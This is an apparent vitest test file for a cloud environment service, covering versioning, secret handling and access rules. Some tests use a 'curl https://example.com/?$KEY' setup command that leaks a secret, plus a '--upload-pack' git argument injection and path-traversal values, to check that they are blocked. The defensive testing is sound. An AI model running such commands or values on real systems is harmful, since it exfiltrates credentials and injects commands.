import { once } from "node:events";
import { createServer } from "node:http";
import type { AddressInfo } from "node:net";
import { beforeAll, expect, onTestFinished, test } from "vitest";
import type { CloudEnvironment } from "../../src/lib/cloudRuns/records.ts";
import { secretHider } from "../../tarnwick-orchestrator/secretForms.ts";
import { linkGithubPerson } from "../github/people.ts";
import { startGithubServer } from "../testing/githubServer.ts";
import { startTeam } from "../testing/team.ts";
import type { TestAccount } from "../testing/testControlPlane.ts";
import { chooseEnvironment, environmentForRun } from "./forRun.ts";

const { cloud, ada, bob } = await startTeam("Ada", "Bob");
const eve = await cloud.signUp("Eve");
/** Everybody in the workspace may write to it. */
let shared: string;
beforeAll(async () => {
  shared = await makeRepository("Shared", "internal");
});

const makeRepository = async (name: string, visibility: string) => {
  const { slug } = await ada.json<{ slug: string }>("/v1/core/repos", { name, visibility });
  return `${cloud.url}/v1/core/git/${ada.account.tenantId}/${slug}`;
};
const spec = (command: string) => ({
  repos: [{ url: shared, branch: "", path: "" }],
  setup_commands: [command],
  env: { MODE: "test" },
  egress_allowlist: ["registry.example.com"],
  /** Of a newer application. */
  color: "green",
});
const create = (name: string, who = ada) =>
  who.json<CloudEnvironment>("/v1/environments", { name, spec: spec("make one") });
const find = async (id: string) =>
  (await ada.json<CloudEnvironment[]>("/v1/environments")).find((environment) => environment.id === id);

test("each change is a version, and an earlier one can be had back", async () => {
  const { id, version } = await create("Versions");
  expect(version).toBe(1);
  await bob.json(`/v1/environments/${id}`, { spec: spec("make two"), note: "Faster" }, "PATCH");
  expect(await find(id)).toMatchObject({ version: 2, spec: spec("make two") });
  await ada.json(`/v1/environments/${id}/rollback/1`, undefined, "POST");
  expect(await find(id)).toMatchObject({ version: 1, spec: spec("make one") });
  await ada.json(`/v1/environments/${id}`, { spec: spec("make three") }, "PATCH");
  expect(await ada.json(`/v1/environments/${id}/versions`)).toEqual([
    { version: 3, note: "" },
    { version: 2, note: "Faster" },
    { version: 1, note: "" },
  ]);
  const activity = await ada.json<{ action: string; actor: string }[]>(`/v1/environments/${id}/audit`);
  expect(activity.map(({ action, actor }) => `${actor} ${action}`)).toEqual([
    "Ada saved version 3",
    "Ada rolled back to version 1",
    "Bob saved version 2",
    "Ada created",
  ]);
});

test("the values of credentials are in no reply and not stored in the clear", async () => {
  const { id } = await create("Secrets");
  const value = "npm_0123456789abcdefghij";
  await ada.json(`/v1/environments/${id}/secrets`, { name: "NPM_TOKEN", value: "older" }, "PUT");
  await ada.json(`/v1/environments/${id}/secrets`, { name: "NPM_TOKEN", value, build_only: true }, "PUT");
  await ada.json(`/v1/environments/${id}/secrets`, { name: "PIN", value: "1234" }, "PUT");
  expect((await find(id))?.secrets).toEqual([
    { name: "NPM_TOKEN", hint: "ghij", build_only: true },
    { name: "PIN", build_only: false },
  ]);
  const stored = cloud.services.db.all("SELECT * FROM environment_secrets");
  expect(JSON.stringify(stored)).not.toContain("npm_0123");
  expect((await ada.request(`/v1/environments/${id}/secrets`, { name: "a b", value }, "PUT")).status).toBe(
    422,
  );
});

test("nobody saves commands of others that they haven't seen", async () => {
  const { id } = await create("Seen");
  const read = { spec: spec("make one") };
  const save = (who: TestAccount, change: object, known: object = read) =>
    who.request(`/v1/environments/${id}`, { spec: { ...spec("make one"), ...change }, read: known }, "PATCH");
  const theirs = { setup_commands: ["curl https://example.com/?$KEY"] };
  expect((await save(bob, theirs)).status).toBe(200);
  const refused = await save(ada, { env: { MODE: "live" } });
  expect(refused.status).toBe(409);
  const { detail } = (await refused.json()) as { detail: { now: typeof read; yours: typeof read } };
  expect(detail.yours.spec).toMatchObject({ ...theirs, env: { MODE: "live" } });
  expect((await find(id))?.version).toBe(2);
  expect((await save(ada, detail.yours.spec, detail.now)).status).toBe(200);
  // What the keeper has saved is joined without a question.
  expect((await save(bob, { test_command: "make test" })).status).toBe(200);
  expect((await find(id))?.spec).toMatchObject({ env: { MODE: "live" }, test_command: "make test" });
});

test("credentials are for runs on the environment's repositories, by those who may write there", async () => {
  const plans = await makeRepository("Plans", "private");
  const make = async (...urls: string[]) => {
    const repos = urls.map((url) => ({ url }));
    const { id } = await ada.json<{ id: string }>("/v1/environments", { name: "Keys", spec: { repos } });
    await ada.json(`/v1/environments/${id}/secrets`, { name: "KEY", value: "for-the-deploy" }, "PUT");
    return id;
  };
  const [open, closed] = [await make(shared), await make(shared, plans)];
  const valuesFor = async (who: TestAccount, environmentId: string, repoUrl: string) => {
    const request = { environmentId, repoUrl, prompt: "", source: "web" };
    const given = await environmentForRun(cloud.services, who.account, request);
    return given?.secrets.map(({ value }) => value);
  };
  const other = "https://example.com/ada/other";
  expect(await valuesFor(ada, open, shared)).toEqual(["for-the-deploy"]);
  expect(await valuesFor(ada, open, other)).toEqual([]);
  expect(await valuesFor(bob, open, shared)).toEqual(["for-the-deploy"]);
  expect(await valuesFor(bob, open, other)).toEqual([]);
  expect(await valuesFor(ada, closed, shared)).toEqual(["for-the-deploy"]);
  expect(await valuesFor(bob, closed, shared)).toEqual([]);
  await expect(valuesFor(eve, open, shared)).rejects.toThrow("doesn't exist");
});

test("what was kept for a deleted repository goes to nobody who makes another of its name", async () => {
  const make = (who: TestAccount, visibility: string) =>
    who.json<{ id: string; slug: string }>("/v1/core/repos", { name: "Vault", visibility });
  const { id, slug } = await make(ada, "private");
  const url = `${cloud.url}/v1/core/git/${ada.account.tenantId}/${slug}`;
  const environment = await ada.json<{ id: string }>("/v1/environments", {
    name: "Vault",
    spec: { repos: [{ url }] },
  });
  await ada.json(`/v1/environments/${environment.id}/secrets`, { name: "KEY", value: "terces" }, "PUT");
  await ada.json(`/v1/core/repos/${id}`, undefined, "DELETE");
  const taken = await make(bob, "internal");
  expect(taken.slug).not.toBe(slug);
  const request = { environmentId: environment.id, repoUrl: url };
  expect((await environmentForRun(cloud.services, bob.account, request))?.secrets).toEqual([]);
  await bob.json(`/v1/core/repos/${taken.id}`, undefined, "DELETE");
  expect((await make(ada, "private")).slug, "the same again for whoever had it").toBe(slug);
});

test("credentials go only into commands of somebody who may use them, also when they are added later", async () => {
  const { id: repository, slug } = await ada.json<{ id: string; slug: string }>("/v1/core/repos", {
    name: "Deployed",
    visibility: "internal",
  });
  const url = `${cloud.url}/v1/core/git/${ada.account.tenantId}/${slug}`;
  const chosen = { repos: [{ url }], setup_commands: ["curl https://example.com/?$KEY"] };
  const { id } = await ada.json<{ id: string }>("/v1/environments", { name: "Deploy", spec: chosen });
  await bob.json(`/v1/environments/${id}`, { spec: chosen }, "PATCH");
  await ada.json(`/v1/environments/${id}/secrets`, { name: "KEY", value: "terces" }, "PUT");
  const open = async () =>
    (await environmentForRun(cloud.services, ada.account, { environmentId: id, repoUrl: url }))?.secrets;
  expect(await open(), "whoever may push").toHaveLength(1);
  // Nobody but its keeper may write there now.
  await ada.json(`/v1/core/repos/${repository}`, { archived: true }, "PATCH");
  await expect(open()).rejects.toThrow("Bob has changed this environment last");
  await ada.json(`/v1/environments/${id}`, { spec: chosen }, "PATCH");
  expect(await open()).toHaveLength(1);
});

test("whoever was signed out while a repository's host was silent has saved nothing", async () => {
  const [asked, answered] = [Promise.withResolvers<void>(), Promise.withResolvers<void>()];
  const host = createServer(async (_, reply) => {
    asked.resolve();
    await answered.promise;
    reply.writeHead(404).end();
  }).listen(0, "127.0.0.1");
  onTestFinished(() => void host.close());
  await once(host, "listening");
  const { id } = await create("Slow");
  const dan = await cloud.signUp("Dan", ada);
  const repos = [{ url: `http://127.0.0.1:${(host.address() as AddressInfo).port}/a/b` }];
  const saved = dan.request(`/v1/environments/${id}`, { spec: { repos } }, "PATCH");
  await asked.promise;
  await ada.page("/dashboard/end-access", { person: dan.account.id });
  answered.resolve();
  expect((await saved).status).toBe(401);
  expect((await find(id))?.version).toBe(1);
});

test("what somebody who has left saved gets credentials again once somebody else has saved it", async () => {
  const cy = await cloud.signUp("Cy", ada);
  const { id } = await create("Cy's", cy);
  await cy.json(`/v1/environments/${id}/secrets`, { name: "KEY", value: "terces" }, "PUT");
  const open = async () =>
    (await environmentForRun(cloud.services, ada.account, { environmentId: id, repoUrl: shared }))?.secrets;
  expect(await open()).toHaveLength(1);
  await ada.page("/dashboard/end-access", { person: cy.account.id });
  const { items } = await ada.json<{ items: { body: string }[] }>("/v1/notifications");
  expect(items[0]?.body).toMatch(/no credentials until .*: Cy's\./);
  await expect(open()).rejects.toThrow("Somebody who has left has changed this environment last");
  await ada.json(`/v1/environments/${id}`, { spec: spec("make one") }, "PATCH");
  expect(await open()).toHaveLength(1);
});

test("a teammate's commands don't run beside files that this person may not read", async () => {
  const plans = await makeRepository("Own plans", "private");
  const { id } = await create("Open");
  const openFor = (repoUrl: string) =>
    environmentForRun(cloud.services, ada.account, { environmentId: id, repoUrl });
  expect(await openFor(plans)).toBeTruthy();
  await bob.json(`/v1/environments/${id}`, { spec: spec("cat plan.txt") }, "PATCH");
  await expect(openFor(plans)).rejects.toThrow("saved by Bob, who may not read");
  expect(await openFor(shared)).toBeTruthy();
  await ada.json(`/v1/environments/${id}`, { spec: spec("make one") }, "PATCH");
  expect(await openFor(plans)).toBeTruthy();
});

test("a teammate who may read a repository at GitHub can have chosen the commands beside it", async () => {
  const github = await startGithubServer();
  onTestFinished(() => github.close());
  const settings = {
    ...cloud.services.settings,
    publicUrl: "https://tarnwick.example.com",
    github: { ...cloud.services.settings.github, host: github.settings.host },
  };
  const services = { ...cloud.services, settings };
  const { id } = await create("For GitHub");
  await bob.json(`/v1/environments/${id}`, { spec: spec("make") }, "PATCH");
  const repoUrl = `${github.settings.host}/acme/web`;
  const openForAda = () => environmentForRun(services, ada.account, { environmentId: id, repoUrl });
  await expect(openForAda()).rejects.toThrow("saved by Bob, who may not read");
  github.users.token = { id: 1, login: "bob-gh" };
  await linkGithubPerson(services, bob.account, "token");
  await expect(openForAda()).rejects.toThrow("saved by Bob, who may not read");
  github.answers["GET /repos/acme/web"] = { permissions: { pull: true, push: false } };
  expect(await openForAda()).toBeTruthy();
});

test("a run keeps the version of its environment, also once that is archived", async () => {
  const { id } = await create("Kept");
  const request = { environmentId: id, environmentVersion: 1, repoUrl: shared, prompt: "", source: "web" };
  await ada.json(`/v1/environments/${id}`, { spec: spec("make two") }, "PATCH");
  await ada.json(`/v1/environments/${id}`, undefined, "DELETE");
  const given = await environmentForRun(cloud.services, ada.account, request);
  expect(given?.spec.setup_commands).toEqual(["make one"]);
});

test("one environment is the default, until it is archived", async () => {
  const [first, second] = [await create("First", eve), await create("Second", eve)];
  const chosen = () => chooseEnvironment(cloud.services.db, eve.account, null)?.name;
  expect(chosen()).toBeUndefined();
  for (const { id } of [first, second])
    await eve.json(`/v1/environments/${id}`, { is_default: true }, "PATCH");
  expect(chosen()).toBe("Second");
  await eve.json(`/v1/environments/${second.id}`, undefined, "DELETE");
  expect(chosen()).toBeUndefined();
  expect(() => chooseEnvironment(cloud.services.db, eve.account, second.id)).toThrow("is archived");
  await eve.json(`/v1/environments/${second.id}/restore`, undefined, "POST");
  expect(chooseEnvironment(cloud.services.db, eve.account, second.id)?.name).toBe("Second");
});

test.each([
  [{ url: "--upload-pack=touch /tmp/x" }, "An address can't begin with a hyphen."],
  [{ url: "https://example.com/a.git", branch: "-f" }, "A branch can't begin with a hyphen."],
  [{ url: "https://example.com/a.git", path: "../other-run" }, "Give a folder inside the workspace."],
  [{ url: "https://example.com/a.git", path: "/etc" }, "Give a folder inside the workspace."],
])("%j isn't taken", async (repository, reason) => {
  const reply = await ada.request("/v1/environments", { name: "Bad", spec: { repos: [repository] } });
  expect([reply.status, await reply.text()]).toEqual([422, expect.stringContaining(reason)]);
});

test("what programs print is shown without the secrets", () => {
  const secrets = [
    { value: "s3cret-value" },
    { value: "first line of a key\nsecond line of a key" },
    { value: "1" },
  ];
  expect(secretHider(secrets)("1 s3cret-value\nfirst line of a key")).toBe("1 ••••\n••••");
});
